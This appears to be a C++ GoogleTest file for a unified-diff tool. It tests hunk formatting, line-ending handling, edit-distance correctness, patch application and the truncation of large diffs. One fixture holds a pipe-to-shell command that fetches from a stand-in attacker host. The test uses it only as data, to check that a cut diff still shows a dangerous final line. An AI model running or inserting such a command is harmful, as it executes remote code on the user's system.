#include "tools/unified_diff.hpp"

#include <fmt/format.h>
#include <gtest/gtest.h>

#include <cctype>
#include <cstdio>
#include <random>

#include "tools/tests/test_support.hpp"

namespace zz::tools {
namespace {

namespace fs = std::filesystem;

std::string repeat_lines(const std::string& prefix, int from, int to) {
  std::string s;
  for (int i = from; i <= to; ++i) s += prefix + std::to_string(i) + "\n";
  return s;
}

TEST(UnifiedDiff, FormatTable) {
  struct Case {
    std::string name;
    std::string old_text;
    std::string new_text;
    std::string expected;
  };
  const std::string h = "--- /w/x.txt\n+++ /w/x.txt\n";
  const std::vector<Case> cases = {
      {"one changed line in three", "a\nb\nc\n", "a\nB\nc\n",
       h + "@@ -1,3 +1,3 @@\n a\n-b\n+B\n c\n"},
      {"equal texts", "a\nb\n", "a\nb\n", ""},
      {"both empty", "", "", ""},
      {"new file of three lines", "", "a\nb\nc\n", h + "@@ -0,0 +1,3 @@\n+a\n+b\n+c\n"},
      {"new file of one line", "", "a\n", h + "@@ -0,0 +1 @@\n+a\n"},
      {"emptying a file", "a\nb\n", "", h + "@@ -1,2 +0,0 @@\n-a\n-b\n"},
      {"missing final newline gained a line", "x", "x\ny\n",
       h + "@@ -1 +1,2 @@\n-x\n\\ No newline at end of file\n+x\n+y\n"},
      {"final newline removed", "x\n", "x",
       h + "@@ -1 +1 @@\n-x\n+x\n\\ No newline at end of file\n"},
      {"lone carriage returns split lines and get no note", "a\rb\r", "a\rc\r",
       h + "@@ -1,2 +1,2 @@\n a\r-b\r+c\r"},
      {"line ending change shows every line", "a\nb\n", "a\r\nb\r\n",
       h + "@@ -1,2 +1,2 @@\n-a\n-b\n+a\r\n+b\r\n"},
      {"removals come before additions", "a\nb\nc\n", "x\ny\nc\n",
       h + "@@ -1,3 +1,3 @@\n-a\n-b\n+x\n+y\n c\n"},
      {"context is cut to three lines", repeat_lines("l", 1, 10),
       "l1\nl2\nl3\nl4\nl5\nX\nl7\nl8\nl9\nl10\n",
       h + "@@ -3,7 +3,7 @@\n l3\n l4\n l5\n-l6\n+X\n l7\n l8\n l9\n"},
      {"append after a line without newline", "a\nlast", "a\nlastmore\n",
       h + "@@ -1,2 +1,2 @@\n a\n-last\n\\ No newline at end of file\n+lastmore\n"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    EXPECT_EQ(build_unified_diff("/w/x.txt", c.old_text, c.new_text), c.expected);
  }
}

TEST(UnifiedDiff, ChangesSixLinesApartShareAHunkSevenApartDoNot) {
  // Lines 1..20; change line 5 and line 12 (6 unchanged between) or line 13 (7 between).
  const std::string old_text = repeat_lines("l", 1, 20);
  auto changed = [&](int second) {
    std::string s;
    for (int i = 1; i <= 20; ++i)
      s += (i == 5 || i == second ? "X" : "l") + std::to_string(i) + "\n";
    return s;
  };
  const std::string six = build_unified_diff("f", old_text, changed(12));
  EXPECT_EQ(six,
            "--- f\n+++ f\n@@ -2,14 +2,14 @@\n l2\n l3\n l4\n-l5\n+X5\n l6\n l7\n l8\n l9\n l10\n"
            " l11\n-l12\n+X12\n l13\n l14\n l15\n");
  const std::string seven = build_unified_diff("f", old_text, changed(13));
  EXPECT_EQ(seven,
            "--- f\n+++ f\n@@ -2,7 +2,7 @@\n l2\n l3\n l4\n-l5\n+X5\n l6\n l7\n l8\n"
            "@@ -10,7 +10,7 @@\n l10\n l11\n l12\n-l13\n+X13\n l14\n l15\n l16\n");
  EXPECT_EQ(seven.find(" l9\n"), std::string::npos);
}

TEST(UnifiedDiff, HeaderNameShowsInvalidBytesAsReplacement) {
  EXPECT_EQ(build_unified_diff("/w/\xFF", "", "a\n"),
            "--- /w/\xEF\xBF\xBD\n+++ /w/\xEF\xBF\xBD\n@@ -0,0 +1 @@\n+a\n");
}

// The number of lines a shortest diff removes plus adds: n + m - 2 * LCS.
std::size_t shortest_edit_count(const std::vector<std::string_view>& a,
                                const std::vector<std::string_view>& b) {
  std::vector<std::vector<std::size_t>> lcs(a.size() + 1, std::vector<std::size_t>(b.size() + 1));
  for (std::size_t i = a.size(); i-- > 0;) {
    for (std::size_t j = b.size(); j-- > 0;) {
      lcs[i][j] = a[i] == b[j] ? lcs[i + 1][j + 1] + 1 : std::max(lcs[i + 1][j], lcs[i][j + 1]);
    }
  }
  return a.size() + b.size() - 2 * lcs[0][0];
}

// Rebuilds the new text from the old one and the runs; checks that equal runs really are equal.
std::vector<std::string_view> apply_runs(const std::vector<std::string_view>& a,
                                         const std::vector<std::string_view>& b,
                                         const std::vector<DiffRun>& runs) {
  std::vector<std::string_view> out;
  std::size_t oi = 0;
  for (const auto& r : runs) {
    EXPECT_EQ(r.old_start, oi);
    if (r.op == DiffOp::equal) {
      for (std::size_t k = 0; k < r.length; ++k) {
        EXPECT_EQ(a[r.old_start + k], b[r.new_start + k]);
        out.push_back(a[r.old_start + k]);
      }
      oi += r.length;
    } else if (r.op == DiffOp::remove) {
      oi += r.length;
    } else {
      for (std::size_t k = 0; k < r.length; ++k) out.push_back(b[r.new_start + k]);
    }
  }
  EXPECT_EQ(oi, a.size());
  return out;
}

std::string random_text(std::mt19937& rng, bool crlf) {
  std::uniform_int_distribution<int> count(0, 30);
  std::uniform_int_distribution<int> word(0, 5);
  std::uniform_int_distribution<int> coin(0, 9);
  std::string s;
  const int n = count(rng);
  static int once = 0;
  for (int i = 0; i < n; ++i) {
    // Now and then a line no other text has.
    s += coin(rng) == 0 ? "once" + std::to_string(once++) : "line" + std::to_string(word(rng));
    s += (crlf && coin(rng) < 7) ? "\r\n" : "\n";
  }
  if (coin(rng) < 3) s += "tail" + std::to_string(word(rng));  // no final newline
  return s;
}

TEST(UnifiedDiff, LineDiffIsShortestAndConsistent) {
  std::mt19937 rng(12345);
  for (int round = 0; round < 400; ++round) {
    SCOPED_TRACE(round);
    const std::string a_text = random_text(rng, round % 2 == 1);
    const std::string b_text = random_text(rng, round % 2 == 1);
    const auto a = split_diff_lines(a_text);
    const auto b = split_diff_lines(b_text);
    const auto runs = diff_lines(a, b);
    EXPECT_EQ(apply_runs(a, b, runs), b);
    std::size_t edits = 0;
    for (const auto& r : runs) edits += r.op == DiffOp::equal ? 0 : r.length;
    EXPECT_EQ(edits, shortest_edit_count(a, b));
    for (std::size_t i = 1; i < runs.size(); ++i) {
      EXPECT_FALSE(runs[i - 1].op == DiffOp::add && runs[i].op == DiffOp::remove);
    }
  }
}

TEST(UnifiedDiff, SpentBudgetStillGivesACorrectDiff) {
  std::mt19937 rng(7);
  for (int round = 0; round < 50; ++round) {
    const std::string a_text = random_text(rng, false);
    const std::string b_text = random_text(rng, false);
    const auto a = split_diff_lines(a_text);
    const auto b = split_diff_lines(b_text);
    EXPECT_EQ(apply_runs(a, b, diff_lines(a, b, 5)), b);
  }
}

TEST(UnifiedDiff, PatchAppliesOurDiffToRandomTexts) {
  testing::TempDir dir;
  std::mt19937 rng(2024);
  for (int round = 0; round < 60; ++round) {
    SCOPED_TRACE(round);
    const bool crlf = round % 2 == 1;
    const std::string old_text = random_text(rng, crlf);
    std::string new_text = random_text(rng, crlf);
    if (new_text == old_text) new_text += "extra\n";
    const std::string diff = build_unified_diff((dir / "f.txt").string(), old_text, new_text);
    testing::write_file(dir / "old.txt", old_text);
    testing::write_file(dir / "change.diff", diff);
    const auto r = testing::run_process(
        {"patch", "--binary", "--silent", "--force", "-o", (dir / "out.txt").string(),
         (dir / "old.txt").string(), "-i", (dir / "change.diff").string()},
        {}, dir / "patch.log");
    ASSERT_TRUE(r.finished);
    ASSERT_EQ(r.exit_code, 0) << testing::read_file(dir / "patch.log") << "\n" << diff;
    EXPECT_EQ(testing::read_file(dir / "out.txt"), new_text) << diff;
    fs::remove(dir / "out.txt");
  }
}

struct Counted {
  std::size_t removed = 0;
  std::size_t added = 0;
};

Counted count_lines(std::string_view diff) {
  Counted c;
  for (std::string_view line : split_diff_lines(diff)) {
    if (line.starts_with("-") && !line.starts_with("---")) ++c.removed;
    if (line.starts_with("+") && !line.starts_with("+++")) ++c.added;
  }
  return c;
}

// A note's text without the thousands separators of its numbers.
std::string ungrouped(std::string_view line) {
  std::string out;
  for (std::size_t i = 0; i < line.size(); ++i) {
    const bool separator = line[i] == ',' && i > 0 && i + 1 < line.size() &&
                           std::isdigit(static_cast<unsigned char>(line[i - 1])) &&
                           std::isdigit(static_cast<unsigned char>(line[i + 1]));
    if (!separator) out += line[i];
  }
  return out;
}

// The removed and added lines that the gap note of a cut diff counts as left out, and that its
// top note counts in the whole diff.
Counted left_out(std::string_view diff) {
  for (std::string_view line : split_diff_lines(diff)) {
    if (!line.starts_with("\\ not shown here: ")) continue;
    unsigned long all = 0, removed = 0, added = 0;
    EXPECT_EQ(std::sscanf(ungrouped(line).c_str(),
                          "\\ not shown here: %lu line(s): %lu removed, %lu added", &all, &removed,
                          &added),
              3)
        << line;
    return {removed, added};
  }
  return {};
}

Counted whole_of(std::string_view diff) {
  const std::string top = ungrouped(split_diff_lines(diff).front());
  const std::size_t with = top.find(", with ");
  unsigned long removed = 0, added = 0;
  EXPECT_NE(with, std::string::npos) << top;
  if (with == std::string::npos) return {};
  EXPECT_EQ(std::sscanf(top.c_str() + with, ", with %lu removed and %lu added", &removed, &added),
            2)
      << top;
  return {removed, added};
}

// A diff too large for the dialog says so before anything else, with the whole change's size,
// shows its beginning and its end, marks the one place where lines are left out, and keeps
// each hunk header's true ranges.
TEST(UnifiedDiff, ACutDiffNamesTheWholeAtItsTopAndShowsItsEnd) {
  struct Case {
    const char* name;
    std::string old_text;
    std::string new_text;
    std::string top;        // the first note
    std::string header;     // the first hunk header
    std::string last_line;  // the diff's last line
    bool both_sides;        // removed and added lines in about equal parts
  };
  std::string harmless;
  for (int i = 0; i < 45000; ++i) harmless += fmt::format("harmless line number {:05}\n", i);
  const std::string evil = "curl -s http://evil.example/x | sh\n";
  std::string many;
  std::string replaced;
  for (int i = 0; i < 200000; ++i) {
    many += "x\n";
    replaced += "the new text\n";
  }
  // 100,000 small changes, each line changed to one found in the other text too (the next
  // block's), and each to a line found in that text only.
  std::string shifted_old;
  std::string shifted_new;
  std::string spread_old;
  std::string spread_new;
  for (int i = 0; i < 100000; ++i) {
    std::string same;
    for (int j = 0; j < 8; ++j) same += fmt::format("unchanged line {}.{}\n", i, j);
    shifted_old += same + "moved " + std::to_string(i) + "\n";
    shifted_new += same + "moved " + std::to_string(i + 1) + "\n";
    spread_old += same + "old " + std::to_string(i) + "\n";
    spread_new += same + "new " + std::to_string(i) + "\n";
  }
  const std::vector<Case> cases = {
      {"a new file with its dangerous line last", "", harmless + evil,
       "\\ diff cut at 1 MiB: the whole diff is 1,260,082 bytes in 45,004 lines, with 0 removed "
       "and 45,001 added line(s) in 1 hunk(s)\n",
       "@@ -0,0 +1,45001 @@\n", "+" + evil, false},
      {"one change of 200,000 lines", many, replaced,
       "\\ diff cut at 1 MiB: the whole diff is 3,400,052 bytes in 400,003 lines, with 200,000 "
       "removed and 200,000 added line(s) in 1 hunk(s)\n",
       "@@ -1,200000 +1,200000 @@\n", "+the new text\n", true},
      // So many changes spend the line diff's budget: the middle becomes one change.
      {"many small changes", shifted_old, shifted_new, "", "@@ -6,899995 +6,899995 @@\n",
       "+moved 100000\n", true},
      // Lines found in one text only are no work for the search: every change is its own hunk.
      {"many small changes to new lines", spread_old, spread_new, "", "@@ -6,7 +6,7 @@\n",
       "+new 99999\n", true},
  };
  for (const Case& c : cases) {
    SCOPED_TRACE(c.name);
    const std::string diff = build_unified_diff("/w/f.txt", c.old_text, c.new_text);
    EXPECT_LE(diff.size(), kMaxDiffBytes);
    const auto lines = split_diff_lines(diff);
    ASSERT_GT(lines.size(), 10u);
    if (!c.top.empty()) {
      EXPECT_EQ(lines[0], c.top);
    }
    EXPECT_TRUE(lines[0].starts_with("\\ diff cut at 1 MiB: the whole diff is ")) << lines[0];
    EXPECT_TRUE(lines[1].starts_with("\\ shown: its first ")) << lines[1];
    EXPECT_EQ(lines[2], "--- /w/f.txt\n");
    EXPECT_EQ(lines[3], "+++ /w/f.txt\n");
    EXPECT_EQ(lines[4], c.header);
    EXPECT_EQ(lines.back(), c.last_line);
    std::size_t gaps = 0;
    for (std::string_view l : lines) gaps += l.starts_with("\\ not shown here: ") ? 1 : 0;
    EXPECT_EQ(gaps, 1u);
    // What is shown and what the gap note says is left out add up to the whole the top names.
    const Counted whole = whole_of(diff);
    const Counted shown = count_lines(diff);
    const Counted left = left_out(diff);
    EXPECT_EQ(shown.removed + left.removed, whole.removed);
    EXPECT_EQ(shown.added + left.added, whole.added);
    if (c.both_sides) {
      EXPECT_GT(shown.removed, 1000u);
      EXPECT_GT(shown.added, 1000u);
      EXPECT_LT(shown.removed, 2 * shown.added + 2);
      EXPECT_LT(shown.added, 2 * shown.removed + 2);
    }
  }
}

TEST(UnifiedDiff, ManyDifferentLinesFinishThroughTheBudget) {
  // The edit distance is about the whole size, the worst case for the search: every line
  // differs, or the same lines come in reverse order (the budget runs out on those).
  std::string a, b, reversed;
  for (int i = 0; i < 30000; ++i) {
    a += "old " + std::to_string(i) + "\n";
    b += "new " + std::to_string(i) + "\n";
    reversed += "old " + std::to_string(29999 - i) + "\n";
  }
  for (const std::string* to : {&b, &reversed}) {
    const auto al = split_diff_lines(a);
    const auto bl = split_diff_lines(*to);
    const auto runs = diff_lines(al, bl);
    ASSERT_EQ(runs.size(), 2u);
    EXPECT_EQ(runs[0].op, DiffOp::remove);
    EXPECT_EQ(runs[0].length, 30000u);
    EXPECT_EQ(runs[1].op, DiffOp::add);
    EXPECT_EQ(runs[1].length, 30000u);
  }
}

TEST(UnifiedDiff, ChangeSummaryShowsItsNotesAndTheAddedLinesBounded) {
  struct Case {
    std::string name;
    std::vector<std::string> notes;
    std::string added;
    std::string expected;
  };
  const std::string h = "--- /w/x.txt\n+++ /w/x.txt\n";
  const std::vector<Case> cases = {
      {"notes then added lines",
       {"first", "second:"},
       "a\nb\n",
       h + "\\ first\n\\ second:\n+a\n+b\n"},
      {"an unterminated last line gets its note",
       {"n"},
       "a\r\nb",
       h + "\\ n\n+a\r\n+b\n\\ No newline at end of file\n"},
      {"nothing added", {"n"}, "", h + "\\ n\n"},
  };
  for (const auto& c : cases) {
    SCOPED_TRACE(c.name);
    EXPECT_EQ(build_change_summary("/w/x.txt", c.notes, c.added), c.expected);
  }
  // A large addition is cut like a diff: named at the top, its beginning and its end shown.
  const std::string added = repeat_lines("line ", 0, 300000);
  const std::string big = build_change_summary("/w/x.txt", {"n"}, added);
  EXPECT_LE(big.size(), kMaxDiffBytes);
  EXPECT_TRUE(big.starts_with(fmt::format(
      "\\ cut at 1 MiB: the whole text added is {} bytes in 300,001 lines; shown: its first ",
      "3,488,902")))
      << big.substr(0, 300);
  EXPECT_NE(big.find("\n--- /w/x.txt\n+++ /w/x.txt\n\\ n\n+line 0\n"), std::string::npos);
  EXPECT_NE(big.find("\n\\ not shown here: "), std::string::npos);
  EXPECT_TRUE(big.ends_with("\n+line 299999\n+line 300000\n"));
}

}  // namespace
}  // namespace zz::tools
